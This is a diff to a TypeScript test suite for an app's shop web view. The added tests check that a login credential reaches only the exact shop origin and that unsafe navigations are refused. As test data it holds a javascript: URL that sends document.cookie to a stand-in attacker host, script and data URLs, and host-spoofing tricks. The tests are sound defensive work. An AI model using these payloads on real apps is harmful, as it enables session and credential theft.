@@ -154,8 +154,13 @@ describe('opening the shop', () => {
     expect(web.cargas.map((c) => c.tipo)).toEqual(['inicial', 'recarga']);
   });
 
-  it('without a "horarios" entry it warns and returns to the search screen', async () => {
-    appConfig().urls = [new Url(2, `${s.url}/viacep/ws/`, 'viacep'), new Url(3, loja, 'Horarios')];
+  it.each<[string, () => Url[]]>([
+    ['without a "horarios" entry', () => [new Url(2, `${s.url}/viacep/ws/`, 'viacep'), new Url(3, loja, 'Horarios')]],
+    ['with a plain http shop', () => [new Url(1, 'http://loja.tarvo.com.br/shop/', 'horarios', 2)]],
+    ['with a script as the shop', () => [new Url(1, 'javascript:alert(1)//', 'horarios', 2)]],
+    ['with a relative shop address', () => [new Url(1, '/shop/', 'horarios', 2)]],
+  ])('%s it warns and returns to the search screen', async (_caso, livro) => {
+    appConfig().urls = livro();
     renderApp('/BuscaPassagemPage');
     await act(async () => {
       void NavigationManager.navegarParaWeb();
@@ -164,6 +169,50 @@ describe('opening the shop', () => {
     expect(webViewMemoria.criadas()).toHaveLength(0);
     fireEvent.press(screen.getByText('Ok'));
     await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage']));
+  });
+});
+
+describe('the credential goes only to the pages of the shop', () => {
+  it.each<[string, () => string]>([
+    ['another page of the shop', () => `${loja}mapa?viagem=1`],
+    ['the shop written with a capital scheme and a short IPv4 host', () => `HTTP://127.1:${s.port}/shop/carrinho`],
+  ])('logs in on %s', async (_caso, endereco) => {
+    const web = await abrirLoja();
+    const logins: unknown[] = [];
+    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
+    await navegar(web, endereco());
+    await terminar(web);
+    expect(logins).toEqual(['52998224725:9f1c0d3a5b7e2c4d6f8a0b1c2d3e4f5a']);
+  });
+
+  it.each<[string, () => string]>([
+    ['another loopback name', () => `http://localhost:${s.port}/shop/horarios`],
+    ['another port', () => `http://127.0.0.1:${s.port + 1}/shop/horarios`],
+    ['the shop host as userinfo', () => `https://127.0.0.1:${s.port}@evil.example/horarios`],
+    ['the shop address in the query', () => `https://evil.example/horarios?volta=${loja}`],
+    ['a lookalike host', () => 'https://127.0.0.1.evil.example/horarios'],
+    ['https on the shop host and port (another scheme)', () => `https://127.0.0.1:${s.port}/shop/horarios`],
+  ])('never logs in on %s, but keeps the shop rules there', async (_caso, endereco) => {
+    const web = await abrirLoja();
+    const logins: unknown[] = [];
+    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
+    const scripts = web.scripts.length;
+    expect(await navegar(web, endereco())).toBe('permitir');
+    await terminar(web);
+    expect(logins).toEqual([]);
+    expect(web.scripts).toHaveLength(scripts);
+    expect(NavigationManager.pilha()).toEqual(['/HorariosWebPage']);
+  });
+
+  it('a page that replaced the shop after it finished does not get it either', async () => {
+    const web = await abrirLoja();
+    const logins: unknown[] = [];
+    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
+    await navegar(web, 'https://evil.example/horarios');
+    // The finish of the shop's page arrives late, when the foreign page is already shown.
+    await terminar(web, `${loja}mapa`);
+    expect(web.scripts.at(-1)).toContain('fazLoginNoAplicativoWebView');
+    expect(logins).toEqual([]);
   });
 });
 
@@ -189,6 +238,8 @@ const SEM_EFEITO: Efeito = {
   ehPageVoucher: false,
   modoPdf: false,
 };
+
+const RECUSADA: Efeito = { ...SEM_EFEITO, decisao: 'bloquear' };
 
 describe('navigation rules, first match wins', () => {
   it.each<[string, string, Efeito]>([
@@ -252,6 +303,15 @@ describe('navigation rules, first match wins', () => {
       'https://internetbanking.bancomeridional.com.br/debito/autorizar?convenio=88',
       { ...SEM_EFEITO, pilha: ['/BuscaPassagemPage'], continuarComprando: false, cookiesApagados: true },
     ],
+    // Refused before any rule: nothing changes, whatever shop word the address carries.
+    ['refused: a script naming a shop page', 'javascript:fetch("//evil.example/?"+document.cookie)//horarios', RECUSADA],
+    ['refused: a script in capitals', ' JavaScript:alert(1)//Principal?e=e', RECUSADA],
+    ['refused: an inline data page', 'data:text/html,<h1>voucher</h1>', RECUSADA],
+    ['refused: a local file', 'file:///sdcard/Download/horarios.html', RECUSADA],
+    ['refused: plain http at the payment step', 'http://loja.tarvo.com.br/pagamento', RECUSADA],
+    ['refused: plain http on a lookalike of loopback', 'http://localhost.evil.example/continuarCompraAPP', RECUSADA],
+    ['refused: any other scheme', 'intent://horarios#Intent;scheme=https;end', RECUSADA],
+    ['another https host keeps the shop rules', 'https://loja.tarvo.com.br.evil.example/horarios', SEM_EFEITO],
   ])('%s', async (_caso, url, efeito) => {
     appConfig().continuarComprando = efeito.continuarComprando === undefined ? true : !efeito.continuarComprando;
     const web = await abrirLoja();
